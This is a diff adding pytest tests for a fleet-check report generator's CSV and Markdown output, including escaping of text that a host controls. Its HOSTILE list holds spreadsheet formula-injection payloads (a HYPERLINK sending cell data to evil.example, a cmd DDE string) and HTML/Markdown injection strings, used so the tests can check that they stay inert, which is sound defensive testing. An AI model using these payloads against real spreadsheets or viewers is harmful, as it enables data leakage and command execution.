@@ -5,8 +5,10 @@ asks of each warning host, and cells that need quoting."""
 from __future__ import annotations
 
 import csv
+import html
 import json
 import pathlib
+import re
 
 import pytest
 
@@ -423,3 +425,128 @@ def test_results_that_cannot_be_read_give_exit_code_2_and_no_report(tmp_path, ca
     assert code == 2
     assert not (tmp_path / "f.csv").exists()
     assert "cannot read" in capsys.readouterr().err
+
+
+# ---- one bad host, stale reports, cells a host chose ------------------------------------------------
+
+GOOD_ROW = ("pc-good", "warning", "8086:1c22", "Z68", "04", "3 6", MOVE, "")
+# case | the bad host's entry in the results | its expected row (host, status, chipset, model,
+# revision, ports, verdict, problem) or, for a problem only its beginning
+BAD_HOSTS = [
+    pytest.param(
+        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "verdict": 5}), 1)},
+        ("pc-bad", "warning", "8086:1c22", "Z68", "04", "3 6", "", ""),
+        id="verdict-a-number",
+    ),
+    pytest.param(
+        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "verdict": ["a", "b"], "problem": {"x": 1}}), 1)},
+        ("pc-bad", "warning", "8086:1c22", "Z68", "04", "3 6", "", ""),
+        id="verdict-a-list-problem-an-object",
+    ),
+    pytest.param(
+        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "chipset": "Z68"}), 1)},
+        ("pc-bad", "warning", "", "", "", "3 6", MOVE, ""),
+        id="chipset-a-string",
+    ),
+    pytest.param(
+        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "chipset": {**Z68, "vendor": 32902, "model": 7}}), 1)},
+        ("pc-bad", "warning", "", "", "04", "3 6", MOVE, ""),
+        id="chipset-fields-numbers",
+    ),
+    pytest.param(
+        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "ports": [3, None, "x"]}), 1)},
+        ("pc-bad", "warning", "8086:1c22", "Z68", "04", "", MOVE, ""),
+        id="ports-not-objects",
+    ),
+    pytest.param(
+        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "ports": "3 6"}), 1)},
+        ("pc-bad", "warning", "8086:1c22", "Z68", "04", "", MOVE, ""),
+        id="ports-a-string",
+    ),
+    pytest.param(
+        ["pc-bad"],
+        ("?", "no-report", "", "", "", "", "", "its result cannot be read: "),
+        id="entry-not-an-object",
+    ),
+]
+
+
+@pytest.mark.parametrize("bad, expected", BAD_HOSTS)
+def test_one_bad_host_gets_its_row_and_the_others_are_reported(tmp_path, bad, expected):
+    good = {"host": "pc-good", "platform": "linux", "result": ran(json.dumps(WARNING), 1)}
+    code, rows, markdown = report(tmp_path, [bad, good])
+    assert code == 1
+    got = {row["host"]: tuple(row.values()) for row in rows}
+    assert got["pc-good"] == GOOD_ROW
+    bad_row = got[expected[0]]
+    assert bad_row[:-1] == expected[:-1] and bad_row[-1].startswith(expected[-1]), bad_row
+    table = [line for line in markdown.splitlines() if line.startswith("| pc-") or line.startswith("| ?")]
+    assert len(table) == 2, markdown
+
+
+@pytest.mark.parametrize("results", ['{"hosts": 3}', "{not json", '{"hosts": {"pc-1": 1}}'])
+def test_no_earlier_report_is_left_to_pass_for_this_one(tmp_path, results):
+    csv_file, markdown_file = tmp_path / "f.csv", tmp_path / "f.md"
+    csv_file.write_text("host,status\npc-1,ok\n")
+    markdown_file.write_text("# Corvana fleet check\n\n1 hosts: 1 ok\n")
+    (tmp_path / "results.json").write_text(results)
+    code = fleet_report.main([str(tmp_path / "results.json"), "--csv", str(csv_file), "--markdown", str(markdown_file)])
+    assert code == 2
+    assert not csv_file.exists() and not markdown_file.exists(), "an earlier report is left in place"
+    assert sorted(p.name for p in tmp_path.iterdir()) == ["results.json"]
+
+
+# Texts a host can put into its row (its name, or what its program printed), which a spreadsheet
+# would run as a formula or a Markdown viewer would show as markup, a link or HTML.
+HOSTILE = [
+    '=HYPERLINK("http://evil.example/?"&A1,"update")',
+    "+1+cmd|' /C calc'!A0",
+    "-2+3",
+    "@SUM(A1:A9)",
+    "\tTAB",
+    '<img src=x onerror="alert(1)"><script>alert(2)</script>',
+    "[click here](http://evil.example) ![x](http://evil.example/x.png)",
+    "**bold** _under_ `code` ~~gone~~ | split \\| &amp; &#60;b&#62;",
+]
+FORMULA_STARTS = ("=", "+", "-", "@", "\t", "\r")
+
+
+def markdown_text(cell: str) -> str:
+    """The text a CommonMark viewer shows for a cell's source: backslash escapes of ASCII
+    punctuation and entities resolved."""
+    unescaped = re.sub(r"\\([!-/:-@\[-`{-~])", lambda m: "\x00" + m.group(1), cell)
+    return html.unescape(unescaped).replace("\x00", "")
+
+
+@pytest.mark.parametrize("text", HOSTILE)
+def test_cells_a_host_chose_stay_text_in_both_files(tmp_path, text):
+    hosts = [{"host": text, "platform": "windows", "result": ran("", 5, text + "\n")}]
+    _, rows, markdown = report(tmp_path, hosts)
+    problem = f"no corvana-check JSON (exit code 5): {text.strip()}"
+    # The spreadsheet's cells: those that would start a formula start with ' instead.
+    shown_host = ("'" + text) if text.startswith(FORMULA_STARTS) else text
+    assert (rows[0]["host"], rows[0]["problem"]) == (shown_host, problem)
+    # The Markdown row: no HTML tag can start anywhere, each character of markup is escaped, and
+    # what a viewer shows is the text itself.
+    line = next(line for line in markdown.splitlines() if line.startswith("| ") and "no corvana-check JSON" in line)
+    assert "<" not in line and ">" not in line, line
+    cells = re.split(r"(?<!\\)\|", line.strip())[1:-1]
+    assert len(cells) == len(fleet_report.HEADINGS), f"the row splits into {cells}"
+    for cell in cells:
+        unescaped_markup = re.findall(r"(?<!\\)(?:\\\\)*[*_`\[\]!~]", cell)
+        assert unescaped_markup == [], f"markup left in {cell!r}"
+    assert markdown_text(cells[0].strip()) == text.strip()
+    assert markdown_text(cells[-1].strip()) == problem
+
+
+# Folders every local user may write into: a dump there could be anyone's.
+SHARED_FOLDERS = ("/tmp/", "/var/tmp/", "/dev/shm/")
+
+
+def test_the_example_inventory_points_at_no_file_in_a_folder_everyone_may_write():
+    example = (pathlib.Path(fleet_report.__file__).parent / "inventory.example.ini").read_text()
+    # Every path the example gives a variable, commented out or not.
+    paths = re.findall(r"\b\w+=\"?(/[^\s\"]*)", example)
+    assert paths, "the example gives no paths"
+    shared = [path for path in paths if path.startswith(SHARED_FOLDERS)]
+    assert shared == [], f"the example points at files in folders every user may write: {shared}"
